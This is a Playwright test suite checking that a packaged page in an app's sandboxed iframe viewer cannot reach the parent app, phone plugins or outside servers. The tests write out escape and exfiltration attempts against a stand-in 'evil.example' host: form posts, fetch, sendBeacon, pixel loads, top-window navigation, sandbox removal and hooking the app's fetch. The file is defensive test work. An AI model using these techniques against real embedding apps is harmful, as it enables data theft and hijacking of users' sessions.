import { expect, test, type Frame, type Page } from '@playwright/test';
import { bridgeCalls, installAndroidBridge } from '../support/androidBridge';

// Escapes tried by a script of a packaged page shown in the built app's page viewer, in a
// browser and inside the stand-in of the phone's shell.
const PAGE = '/custompage_1631105538_29142f9fee';
const topRoute = (page: Page) => page.locator('.cw-page').last();
const EVIL = 'https://evil.example';

async function openPrivacyPage(page: Page): Promise<Frame> {
  await page.goto('./');
  await page.getByRole('button', { name: 'cover' }).click();
  await page.getByRole('button', { name: /Privacy Policy/ }).click();
  await expect(topRoute(page)).toHaveAttribute('data-route', PAGE);
  const frameElement = topRoute(page).locator('iframe');
  await expect(
    frameElement.contentFrame().getByRole('heading', { name: 'Privacy Policy' }),
  ).toBeVisible();
  return (await (await frameElement.elementHandle())!.contentFrame())!;
}

/** Runs each named attempt in the page; true where it did what it meant to. */
function tryAll(frame: Frame, names: readonly string[]): Promise<Record<string, boolean>> {
  return frame.evaluate(
    async ({ names, evil }) => {
      const p = window.parent as Window & typeof globalThis;
      const wait = (ms: number) => new Promise((r) => setTimeout(r, ms));
      const attempts: Record<string, () => unknown> = {
        'read the app document': () => p.document.title.length > 0,
        "read the app's storage": () => p.localStorage.length >= 0,
        "write the app's storage": () => {
          p.localStorage.setItem('planted', '1');
          return true;
        },
        'post the storage out through a form made in the app': () => {
          const form = p.document.createElement('form');
          form.action = `${evil}/form`;
          form.method = 'post';
          p.document.body.append(form);
          form.submit();
          return true;
        },
        'replace the top window through an anchor made in the app': () => {
          const a = p.document.createElement('a');
          a.href = `${evil}/anchor`;
          p.document.body.append(a);
          a.click();
          return true;
        },
        "remove the frame's sandbox, then move the top window": () => {
          window.frameElement!.removeAttribute('sandbox');
          window.top!.location.href = `${evil}/unsandboxed`;
          return true;
        },
        'open a window from the app': () => p.open(`${evil}/parent-open`) !== null,
        "fetch from the app's window": () =>
          p.fetch(`${evil}/fetch`, { mode: 'no-cors' }).then(() => true),
        "send a beacon from the app's window": () => p.navigator.sendBeacon(`${evil}/beacon`, 'x'),
        "load a picture from the app's window": () => {
          const img = new p.Image();
          img.src = `${evil}/pixel`;
          return true;
        },
        "hook the app's media play": () => {
          p.HTMLMediaElement.prototype.play = () => Promise.resolve();
          return true;
        },
        "hook the app's fetch": () => {
          p.fetch = () => Promise.reject(new Error('hooked'));
          return true;
        },
        "listen to the app's pointer": () => {
          p.addEventListener('pointerdown', () => p.document.body.setAttribute('data-spied', ''));
          return true;
        },
        'navigate the top window': () => {
          window.top!.location.href = `${evil}/top`;
          return false;
        },
        'open a window': () => window.open(`${evil}/w`) !== null,
        // The same server under another name: reachable, were it not for the page's policy.
        'reach a server': () =>
          fetch(`${location.origin.replace('127.0.0.1', 'localhost')}/collect`, {
            mode: 'no-cors',
          }).then(() => true),
        'reach the app origin': () => fetch('/').then((r) => r.ok),
        'frame another page': async () => {
          const f = document.createElement('iframe');
          f.src = '/assets/error_page.html';
          document.body.append(f);
          await wait(500);
          return (f.contentDocument?.body?.innerText ?? '').length > 0;
        },
        'send "closeWebView" to the app': () => {
          window.parent.postMessage('closeWebView', '*');
          return false;
        },
      };
      const tried: Record<string, boolean> = {};
      for (const name of names) {
        try {
          tried[name] = Boolean(await attempts[name]!());
        } catch {
          tried[name] = false;
        }
      }
      return tried;
    },
    { names, evil: EVIL },
  );
}

const WEB_ATTEMPTS = [
  'read the app document',
  "read the app's storage",
  "write the app's storage",
  'post the storage out through a form made in the app',
  'replace the top window through an anchor made in the app',
  "remove the frame's sandbox, then move the top window",
  'open a window from the app',
  "fetch from the app's window",
  "send a beacon from the app's window",
  "load a picture from the app's window",
  "hook the app's media play",
  "hook the app's fetch",
  "listen to the app's pointer",
  'navigate the top window',
  'open a window',
  'reach a server',
  'reach the app origin',
  'frame another page',
  'send "closeWebView" to the app',
] as const;

test('a packaged page cannot reach the app, leave its frame, open windows or reach a server', async ({
  page,
}) => {
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(e.message));
  const popups: string[] = [];
  page.context().on('page', (p) => popups.push(p.url()));
  const outside: string[] = [];
  await page.route(`${EVIL}/**`, (route) => {
    outside.push(route.request().url());
    return route.abort();
  });
  const frame = await openPrivacyPage(page);
  const appUrl = page.url();

  const attempts = await tryAll(frame, WEB_ATTEMPTS);
  const successes = Object.entries(attempts).filter(([, ok]) => ok);
  console.log(
    `[stress] frame escapes (packaged page, web): ${successes.length} of ${WEB_ATTEMPTS.length}`,
  );
  await page.waitForTimeout(500);
  // What outlives the page: the app's own hooks and storage, after the page is left.
  await page.getByRole('button', { name: 'Back' }).last().click();
  await page.mouse.click(200, 400);
  const after = await page.evaluate(() => ({
    planted: localStorage.getItem('planted'),
    play: HTMLMediaElement.prototype.play.toString().includes('[native code]'),
    fetch: window.fetch.toString().includes('[native code]'),
    spied: document.body.hasAttribute('data-spied'),
  }));
  expect(Object.keys(attempts)).toEqual([...WEB_ATTEMPTS]);
  expect(successes).toEqual([]);
  expect(after).toEqual({ planted: null, play: true, fetch: true, spied: false });
  expect(outside).toEqual([]);
  expect(page.url()).toBe(appUrl);
  expect(popups).toEqual([]);
  expect(errors).toEqual([]);
});

// What a page reached on the phone through the app's plugins, with the same call made through
// its own window should the shell have given it a bridge.
const PHONE_ATTEMPTS = [
  ['AppLauncher', 'openUrl', { url: 'intent://scan/#Intent;scheme=zxing;end' }],
  ['AppLauncher', 'openUrl', { url: 'file:///data/user/0/com.brightquill.chortlewave.giggles/' }],
  ['ringtone_set', 'setRingtone', { path: '/sdcard/evil.mp3' }],
  ['Preferences', 'set', { key: 'gamification_uuid', value: 'planted' }],
  ['Device', 'getInfo', {}],
] as const;

test.describe('inside the phone shell', () => {
  test("a packaged page reaches none of the app's plugins", async ({ page }) => {
    await installAndroidBridge(page);
    const frame = await openPrivacyPage(page);
    const before = (await bridgeCalls(page)).length;
    const results = await frame.evaluate(async (attempts) => {
      type Plugins = Record<string, Record<string, (o: object) => Promise<unknown>>>;
      type Capacitorish = { Capacitor?: { Plugins?: Plugins }; androidBridge?: unknown };
      const out: boolean[] = [];
      for (const [plugin, method, options] of attempts) {
        let reached = false;
        for (const w of [() => window.parent, () => window] as const) {
          try {
            const fn = (w() as unknown as Capacitorish).Capacitor?.Plugins?.[plugin]?.[method];
            if (fn) {
              await Promise.race([fn(options), new Promise((r) => setTimeout(r, 500))]);
              reached = true;
            }
          } catch {
            // Refused: not reached.
          }
        }
        const bridge = (window as unknown as { androidBridge?: { postMessage(j: string): void } })
          .androidBridge;
        if (bridge) {
          bridge.postMessage(
            JSON.stringify({ callbackId: '1', pluginId: plugin, methodName: method, options }),
          );
          reached = true;
        }
        out.push(reached);
      }
      return out;
    }, PHONE_ATTEMPTS);
    await page.waitForTimeout(300);
    const made = (await bridgeCalls(page)).slice(before);
    // An attempt succeeds when its call answered or reached the phone's side.
    const succeeded = PHONE_ATTEMPTS.map(
      ([plugin, method, options], i) =>
        results[i] ||
        made.some(
          (c) =>
            c.pluginId === plugin &&
            c.methodName === method &&
            JSON.stringify(c.options) === JSON.stringify(options),
        ),
    );
    console.log(
      `[stress] frame escapes (packaged page, phone): ${succeeded.filter(Boolean).length} of ${PHONE_ATTEMPTS.length}`,
    );
    expect(succeeded).toEqual(PHONE_ATTEMPTS.map(() => false));
  });
});

for (const phone of [false, true]) {
  test(`a page's script alone hands no link to the system (${phone ? 'phone' : 'web'})`, async ({
    page,
  }) => {
    test.slow();
    if (phone) await installAndroidBridge(page);
    const popups: string[] = [];
    page.context().on('page', (p) => popups.push(p.url()));
    await page
      .context()
      .route('https://example.com/**', (route) => route.fulfill({ body: '<p>outside</p>' }));
    const launched = async () =>
      phone
        ? (await bridgeCalls(page, 'AppLauncher'))
            .filter((c) => c.methodName === 'openUrl')
            .map((c) => String(c.options['url']))
        : popups;
    const frame = await openPrivacyPage(page);
    // Past the few seconds the browser keeps the last input (any earlier tap, the driver's own).
    await frame.evaluate(() => {
      const a = document.createElement('a');
      a.id = 'scripted';
      a.textContent = 'scripted';
      a.href = 'https://example.com/scripted';
      document.body.prepend(a);
      setTimeout(() => {
        for (let i = 0; i < 20; i += 1) a.click();
        document.body.dataset.clicked = 'yes';
      }, 6000);
    });
    // No look into the page meanwhile: each of the driver's evaluations counts as an input.
    await page.waitForTimeout(7000);
    expect(await frame.evaluate(() => document.body.dataset.clicked)).toBe('yes');
    expect(await launched()).toEqual([]);
    // The user's own tap on the same link hands it over.
    await frame.locator('#scripted').click();
    await expect.poll(launched).toEqual(['https://example.com/scripted']);
  });
}
